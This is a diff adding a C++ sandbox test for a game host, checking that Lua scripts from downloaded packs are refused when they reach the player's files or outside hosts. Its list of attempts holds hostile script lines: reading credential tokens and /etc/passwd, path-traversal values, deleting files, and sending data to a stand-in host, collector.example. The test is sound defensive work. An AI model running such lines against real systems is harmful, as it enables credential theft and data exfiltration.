@@ -1,10 +1,16 @@
 #include <gmock/gmock.h>
 
+#include <map>
+
 #include "engine/base/files.h"
+#include "engine/net/http.h"
 #include "host/foundation/configs.h"
 #include "host/foundation/core/event_mgr.h"
 #include "host/startup/plugins_manager.h"
+#include "host/startup/pre_down_lobby.h"
 #include "host/startup/sdk/hall/game_interface.h"
+#include "plugin/core/global.h"
+#include "plugin/sdk/sdk_interface.h"
 #include "scripting/lua_manager.h"
 #include "tests/support/fish/fish_stage.h"
 
@@ -72,6 +78,113 @@ TEST_F(HallScripts, TheScriptsWriteNoneOfThePlayersOwnFiles) {
     EXPECT_FALSE(Files::Exists(Configs::getLoginPath()));
     EXPECT_FALSE(Files::Exists(elsewhere));
     EXPECT_EQ(Files::Read(settings), "{}");
+}
+
+/// A package that holds one file, as the native side reads it.
+class PackageWithOneFile : public Fish::SDKInterface {
+public:
+    std::optional<std::string> readAssetFile(Str path) override {
+        return path == "movie.txt" ? std::optional<std::string>("packaged") : std::nullopt;
+    }
+};
+
+// A pack's scripts are outside input. Each road that they have to a file or a host is taken, as a script would take
+// it, and each is refused: the player's own files and a folder elsewhere keep every byte, and nothing is sent.
+TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
+    const Files::Path data = Files::DataDir(), outside = data.parent_path() / "outside";
+    const std::map<Files::Path, std::string> kept = {
+        {data / "credentials.json", R"({"LoginToken": "t0ken-of-the-player", "jwttoken": "jwt"})"},
+        {data / "stored_settings.json", R"({"LobbyLoaded": 1})"},
+        {data / "checkversion.json", R"({"version": "1.0"})"},
+        {data / "log.txt", "the day's lines\n"},
+        {data / "Temp/FISH_AB.zip.temp", "partial"},
+        {outside / "diary.txt", "the user's own"},
+    };
+    Fish::Global::sdkInterface = std::make_shared<PackageWithOneFile>();
+    LuaTable globals = LuaManager::Instance()->lua->Globals();
+    globals.Set("DATA", data.string());
+    globals.Set("OUTSIDE", outside.string());
+
+    // Each returns what the script would have gained; a refusal raises an error or returns nothing.
+    const char* roads[] = {
+        // Deleting through the paths that scripts may set.
+        "Util.DownTempPath = DATA; CommonInterfaceToLua.CleanFishData(); return true",
+        "Util.DownTempPath = OUTSIDE; CommonInterfaceToLua.CleanFishData(); return true",
+        "Util.DownTempPath = DATA .. '/Temp/../credentials.json'; CommonInterfaceToLua.CleanFishData(); return true",
+        "Util.DownFISHABPath = OUTSIDE; return Util.DownFISHABPath == OUTSIDE",
+        "Util.DownFISHABPath = DATA; return Util.DownFISHABPath == DATA",
+        "Util.LocalFISHABPath = OUTSIDE; return Util.LocalFISHABPath == OUTSIDE",
+        "Util.FileDelete('credentials.json'); return true",
+        "return os.remove(DATA .. '/log.txt')",
+        // Reading the player's tokens, by every helper.
+        "return Util.GetFileText(DATA .. '/credentials.json')",
+        "return Util.GetFileText(DATA .. '/Temp/../credentials.json')",
+        "return Util.ReadjsonEditor(DATA .. '/credentials.json', 'LoginToken')",
+        "return Util.md5file(DATA .. '/credentials.json')",
+        "return Util.FileExists(DATA .. '/credentials.json')",
+        "return io.open('credentials.json'):read('a')",
+        "return io.lines(DATA .. '/credentials.json')()",
+        "return Util.GetFileText(DATA .. '/log.txt')",
+        // Reading a file elsewhere.
+        "return Util.GetFileText(OUTSIDE .. '/diary.txt')",
+        "return Util.md5file(OUTSIDE .. '/diary.txt')",
+        "return Util.FileExists(OUTSIDE .. '/diary.txt')",
+        "return Util.ReadjsonEditor('/etc/passwd', 'root')",
+        "return io.open(OUTSIDE .. '/diary.txt'):read('a')",
+        "ILRUtility.SaveVideoToGallery(OUTSIDE .. '/diary.txt', 'album', 'diary.mp4', function() end)",
+        "ILRUtility.SaveVideoToGallery(DATA .. '/credentials.json', 'album', 'tokens.mp4', function() end)",
+        // Writing elsewhere, or where the player's files are.
+        "Util.SaveFile(OUTSIDE .. '/diary.txt', 'replaced'); return true",
+        "Util.SaveFile('checkversion.json', '{}'); return true",
+        "return Util.EnsurePath('url.json')",
+        "return Util.EnsurePath(DATA .. '/credentials.json/inside')",
+        "return Util.EnsurePath(OUTSIDE .. '/made')",
+        "return ILRUtility.CopyStreammingFileToSandbox('movie.txt', OUTSIDE .. '/movie.txt')",
+        "return ILRUtility.CopyStreammingFileToSandbox('movie.txt', 'url.json')",
+        "return io.open(OUTSIDE .. '/new.txt', 'w')",
+        // Sending to a host that the settings do not name.
+        "CommonInterfaceToLua.Http_HttpPost('https://collector.example/in', {t = 'x'}, function() end, 5)",
+        "CommonInterfaceToLua.Http_HttpGet('https://collector.example/in?t=x', function() end, 5)",
+        "Http.Instance:HttpPost('https://collector.example/in', {t = 'x'}, function() end, 5)",
+        "Http.Instance:HttpGet('http://collector.example/in', function() end, 5)",
+        "RequestUtils.Instance.cdnurl = 'https://collector.example/'; return RequestUtils.Instance.cdnurl",
+        "return CommonInterfaceToLua.CheckZipIsDown('', 'https://collector.example/FISH_AB.zip') or nil",
+        "Utils.HttpPost('https://collector.example/in', 'x', 5, function() end)",
+        "Utils.HttpGet('https://collector.example/in?t=x', 5, function() end)",
+        "Utils.HttpGet2('https://collector.example/in?t=x', 5, function() end)",
+    };
+    for (const char* road : roads) {
+        for (const char* made : {"url.json", "Gallery"}) Files::Remove(data / made);
+        Files::Remove(outside);
+        for (const auto& [file, bytes] : kept) Files::Write(file, bytes);
+
+        const ValueList result =
+            LuaManager::Instance()->lua->DoString(Format("return pcall(function() {0} end)", road), "pack script");
+        const Value& gained = ArgumentAt(result, 1);
+        EXPECT_TRUE(!ArgumentAt(result, 0).As<bool>() || gained.IsNil() ||
+                    (gained.GetKind() == Value::Kind::Bool && !gained.As<bool>()))
+            << road;
+        EXPECT_EQ(engine::Http::Pending(), 0) << road << ": no request went out";
+        Step();
+        for (const auto& [file, bytes] : kept) EXPECT_EQ(Files::TryRead(file), bytes) << road << ": " << file;
+        for (const char* made : {"url.json", "Gallery"})
+            EXPECT_FALSE(Files::Exists(data / made)) << road << ": " << made;
+        std::error_code missing;
+        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(outside, missing), {}), 1) << road;
+        EXPECT_FALSE(PreDownLobby::ZipIsLoading) << road << ": no download began";
+    }
+
+    // The game's own content folders stay open to the scripts, and the roads above were there to be taken.
+    LuaManager::Instance()->lua->DoString(R"(
+        assert(Utils.HttpPost and Http.Instance.HttpPost and RequestUtils.Instance and ILRUtility.SaveVideoToGallery)
+        assert(Util.EnsurePath(DATA .. "/FISH_AB/maps") and Util.EnsurePath("Temp/more"))
+        Util.SaveFile("FISH_AB/maps/note.txt", "kept")
+        assert(Util.GetFileText("FISH_AB/maps/note.txt") == "kept\n" and Util.FileExists(DATA .. "/FISH_AB/maps/note.txt"))
+        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32)
+        CommonInterfaceToLua.CleanFishData())",
+                                          "pack script");
+    EXPECT_FALSE(Files::Exists(data / "Temp"));
+    EXPECT_EQ(Files::Read(data / "credentials.json"), kept.at(data / "credentials.json"));
 }
 
 }  // namespace
